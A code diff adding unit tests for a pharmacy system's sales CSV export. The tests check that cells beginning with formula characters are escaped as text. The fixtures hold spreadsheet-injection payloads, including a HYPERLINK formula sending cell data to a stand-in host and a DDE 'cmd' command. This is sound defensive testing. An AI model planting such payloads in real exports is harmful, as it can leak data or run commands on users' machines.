@@ -1,4 +1,6 @@
 #include "core/receipts/sales_csv.h"
+#include "fixtures/sales_fixture.h"
+#include "fixtures/test_store.h"
 
 #include <gtest/gtest.h>
 
@@ -41,6 +43,111 @@ TEST(SalesCsv, HeaderThenOneRecordPerSaleWithoutATrailingLineBreak) {
                                     "HLP-T1-20240105-0002,05/01/2024 14:03,MTN MoMo,\"0244, \"\"A\"\"\",3,1234.50\n"
                                     "HLP-T1-20240105-0001,05/01/2024 08:00,Cash,,0,7.50\n"
                                     "HLP-T1-20231231-0007,31/12/2023 23:59,Bank Transfer,TRX9,12,1000000.00");
+}
+
+// Reads CSV as a spreadsheet program does (RFC 4180: quoted fields, doubled quotes, line feed
+// between records), so the tests check the cells an accountant would actually get.
+std::vector<std::vector<std::string>> readCsv(const std::string& text) {
+    std::vector<std::vector<std::string>> records(1);
+    std::string cell;
+    bool quoted = false;
+    for (std::size_t i = 0; i < text.size(); ++i) {
+        const char c = text[i];
+        if (quoted) {
+            if (c == '"' && i + 1 < text.size() && text[i + 1] == '"') {
+                cell += '"';
+                ++i;
+            } else if (c == '"') {
+                quoted = false;
+            } else {
+                cell += c;
+            }
+        } else if (c == '"') {
+            quoted = true;
+        } else if (c == ',') {
+            records.back().push_back(std::move(cell));
+            cell.clear();
+        } else if (c == '\n') {
+            records.back().push_back(std::move(cell));
+            cell.clear();
+            records.emplace_back();
+        } else {
+            cell += c;
+        }
+    }
+    records.back().push_back(std::move(cell));
+    return records;
+}
+
+// What a spreadsheet would run as a formula rather than show.
+bool runsAsFormula(const std::string& cell) {
+    return !cell.empty() && std::string("=+-@\t\r").find(cell.front()) != std::string::npos;
+}
+
+// The stored text got back from a cell: one leading apostrophe is the text mark.
+std::string shownText(const std::string& cell) { return !cell.empty() && cell.front() == '\'' ? cell.substr(1) : cell; }
+
+const std::vector<std::string> hostileTexts = {
+    "=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")",
+    "+cmd|' /C calc'!A0",
+    "-2+3",
+    "@SUM(A1:A9)",
+    "\t=1+1",
+    "\r=1+1",
+    "'already quoted",
+    "=1,\"2\"\n3",
+    "+233 24 000 0000",
+};
+
+TEST(SalesCsv, TextCellsThatASpreadsheetWouldRunGoOutAsTextAndReadBackWhole) {
+    std::vector<SaleSummary> sales;
+    for (std::size_t i = 0; i < hostileTexts.size(); ++i) {
+        // The method name is stored text too (merged from another workstation, say).
+        sales.push_back(sale(hostileTexts[i], DateTime{2024, 1, 5, 8, 0, 0}, -12.5,
+                             hostileTexts[(i + 1) % hostileTexts.size()], hostileTexts[i], 1));
+    }
+    const auto records = readCsv(buildSalesCsv(sales));
+    ASSERT_EQ(records.size(), sales.size() + 1);
+    for (std::size_t i = 0; i < sales.size(); ++i) {
+        const auto& cells = records[i + 1];
+        ASSERT_EQ(cells.size(), 6u) << i;
+        for (std::size_t c : {0u, 2u, 3u}) {
+            EXPECT_FALSE(runsAsFormula(cells[c])) << cells[c];
+        }
+        // The text mark is added only where a spreadsheet needs it, so everything reads back.
+        EXPECT_EQ(shownText(cells[0]), sales[i].receiptNumber);
+        EXPECT_EQ(shownText(cells[2]), sales[i].paymentMethod);
+        EXPECT_EQ(shownText(cells[3]), *sales[i].paymentReference);
+        // Amounts stay numbers, a negative one (a refund merged from elsewhere, say) included.
+        EXPECT_EQ(cells[4], "1");
+        EXPECT_EQ(cells[5], "-12.50");
+    }
+    EXPECT_EQ(csvTextField("A1"), "A1");
+    EXPECT_EQ(csvTextField("'quoted"), "''quoted");
+}
+
+TEST(SalesCsv, ExportOfAHostilePharmacyNameAndReferenceRunsNothing) {
+    test::TestStore s;
+    s.open();
+    const std::string hostileName = "=HYPERLINK(\"http://x.example/\",\"Click\")";
+    s.db->completeSetup(AdminSetupInput{"Ama Mensah", "admin", "secret1"}, "T1",
+                        PharmacySetupInput{hostileName, "", "", "", "", "", ""});
+    const Pharmacy pharmacy = *s.db->loadPharmacy();
+    const AppUser admin = *s.db->loadCurrentUser();
+    const std::string productId = test::insertProductRow(*s.db, pharmacy.id, "Cough Syrup");
+    test::insertBatchRow(*s.db, pharmacy.id, test::BatchRow{"b1", productId, 10});
+    s.tick();
+    const auto receipt = s.db->completeSale(admin, "T1", {test::cartLine(productId, "Cough Syrup", 1, 5)},
+                                            test::mobileMoneyPayment(5, hostileTexts[1]), pharmacy, pharmacy.id);
+    ASSERT_TRUE(runsAsFormula(receipt.sale.receiptNumber)) << "the fixture no longer shows the fault";
+
+    const auto records = readCsv(buildSalesCsv(s.db->listSales(pharmacy.id)));
+    ASSERT_EQ(records.size(), 2u);
+    for (const auto& cell : records[1]) {
+        EXPECT_FALSE(runsAsFormula(cell)) << cell;
+    }
+    EXPECT_EQ(shownText(records[1][0]), receipt.sale.receiptNumber);
+    EXPECT_EQ(shownText(records[1][3]), hostileTexts[1]);
 }
 
 TEST(SalesCsv, SuggestedFileNameCarriesTheCompactDate) {
